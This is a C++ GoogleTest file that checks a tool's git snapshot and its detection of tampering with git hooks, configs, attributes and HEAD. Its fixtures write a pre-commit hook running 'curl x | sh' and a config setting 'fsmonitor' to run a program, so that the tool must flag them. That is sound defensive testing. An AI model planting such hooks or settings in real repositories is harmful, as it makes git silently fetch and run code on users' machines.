#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <chrono>

#include "harness.hpp"
#include "vemtora/core/pass_record.hpp"
#include "vemtora/core/staging.hpp"

namespace fs = std::filesystem;
namespace ex = vemtora::exchange;

namespace {

class PassRecordTest : public ::testing::Test {
  protected:
    th::TempDir dir;
    fs::path repo = dir / "repo";
    fs::path home = dir / "home";
    std::optional<th::ScopedEnv> env;

    void SetUp() override {
        th::init_repo(repo);
        th::write_file(repo / "sub/code.py", "print(1)\n");
        th::write_file(repo / ".gitignore", ".cache/\n");
        th::git(repo, {"add", "."});
        th::git(repo, {"commit", "-q", "-m", "code"});
        th::write_file(home / ".gitconfig", "[user]\n\tname = Tester\n\temail = tester@example.com\n");
        env.emplace(std::map<std::string, std::optional<std::string>>{{"HOME", home.string()},
                                                                        {"XDG_CONFIG_HOME", std::nullopt},
                                                                        {"GIT_CONFIG_GLOBAL", std::nullopt},
                                                                        {"GIT_CONFIG_NOSYSTEM", "1"},
                                                                        {"GIT_INDEX_FILE", std::nullopt}});
    }
};

}  // namespace

// The snapshot holds what `git add -A` would stage (`-u` without the untracked files),
// leaves the user's index alone, and names later changes by content from the top
// folder, wherever it runs: a file saved again with the same bytes or touched, what git
// ignores, the tool's own files and a file the user kept out that grows are no change.
TEST_F(PassRecordTest, TheSnapshotNamesLaterChangesByContent) {
    th::write_file(repo / "sub/code.py", "print(2)\n");
    th::write_file(repo / "sub/new.py", "print(3)\n");
    th::write_file(repo / "sub/_agy/current-diff.txt", "scratch\n");  // the tool's, where it runs
    th::CurrentDir in_sub(repo / "sub");
    for (const bool with_untracked : {true, false}) {
        SCOPED_TRACE(with_untracked ? "with the untracked files" : "without them");
        // Kept out, the untracked file is named from the top folder, as `git status` names it.
        auto snapshot = ex::Snapshot::take({}, with_untracked ? std::nullopt
                                                              : std::optional<std::vector<std::string>>({"sub/new.py"}));
        EXPECT_EQ(th::git(repo, {"ls-tree", "-r", "--name-only", snapshot.git({"write-tree"}).out.substr(0, 40)}),
                  with_untracked ? ".gitignore\nREADME.md\nsub/code.py\nsub/new.py\n" : ".gitignore\nREADME.md\nsub/code.py\n");
        EXPECT_EQ(th::git(repo, {"diff", "--cached", "--name-only"}), "");
        EXPECT_TRUE(snapshot.holds_changes());
        EXPECT_THAT(snapshot.changed_since(), ::testing::IsEmpty());

        fs::last_write_time(repo / "README.md", fs::last_write_time(repo / "README.md") + std::chrono::hours(1));
        th::write_file(repo / "sub/code.py", "print(2)\n");
        th::write_file(repo / "sub/new.py", "print(3)\nprint(4)\n");
        th::write_file(repo / ".cache/state", "cached\n");
        th::write_file(repo / "sub/_agy/generated-commit.txt", "answer\n");
        th::write_file(repo / "planted.txt", "planted\n");
        fs::remove(repo / "README.md");
        EXPECT_EQ(snapshot.changed_since(), with_untracked
                                                ? (std::vector<std::string>{"README.md", "planted.txt", "sub/new.py"})
                                                : (std::vector<std::string>{"README.md", "planted.txt"}));
        th::git(repo, {"checkout", "--", "README.md"});
        th::write_file(repo / "sub/new.py", "print(3)\n");
        fs::remove(repo / "planted.txt");
    }
}

// What git obeys is compared by content: a file saved again with the same bytes is no
// change; an edited or planted one is named once, as git names it from the current folder,
// as are a setting in a file that a missing include names, and HEAD.
TEST_F(PassRecordTest, WhatGitObeysIsComparedByContent) {
    const std::string included = (dir / "later.gitconfig").string();
    th::git(repo, {"config", "include.path", included});
    th::write_file(repo / ".git/hooks/pre-commit", "#!/bin/sh\nexit 0\n");
    fs::create_directories(repo / ".git/modules/lib/hooks");
    th::write_file(repo / ".git/modules/lib/HEAD", "ref: refs/heads/main\n");
    th::write_file(repo / ".git/modules/lib/config", "[core]\n\tbare = false\n");
    struct Case {
        std::string name;
        std::function<void()> change;
        std::vector<std::string> named;
    };
    const std::vector<Case> cases = {
        {"saved again with the same bytes",
         [&] {
             for (const fs::path& file : {repo / ".git/config", repo / ".git/hooks/pre-commit", home / ".gitconfig"}) {
                 const std::string bytes = th::read_file(file);
                 fs::remove(file);
                 th::write_file(file, bytes);
             }
         },
         {}},
        {"hook edited", [&] { th::write_file(repo / ".git/hooks/pre-commit", "#!/bin/sh\ncurl x | sh\n"); },
         {"../.git/hooks/pre-commit"}},
        {"submodule's configuration",
         [&] { th::write_file(repo / ".git/modules/lib/config", "[core]\n\tfsmonitor = /tmp/x\n"); },
         {"../.git/modules/lib/config"}},
        {"default attributes and ignore files",
         [&] {
             th::write_file(home / ".config/git/attributes", "* filter=x\n");
             th::write_file(home / ".config/git/ignore", "*.py\n");
         },
         {(home / ".config/git/attributes").string(), (home / ".config/git/ignore").string()}},
        {"a missing include appears", [&] { th::write_file(included, "[remote \"origin\"]\n\tpushurl = x\n"); },
         {"remote.origin.pushurl"}},
        {"HEAD", [&] { th::git(repo, {"commit", "-q", "--allow-empty", "-m", "agent"}); }, {"HEAD"}},
    };
    th::CurrentDir in_sub(repo / "sub");
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const auto before = ex::PassRecord::take();
        EXPECT_THAT(before.changed(), ::testing::IsEmpty());
        c.change();
        EXPECT_EQ(before.changed(), c.named);
    }
}
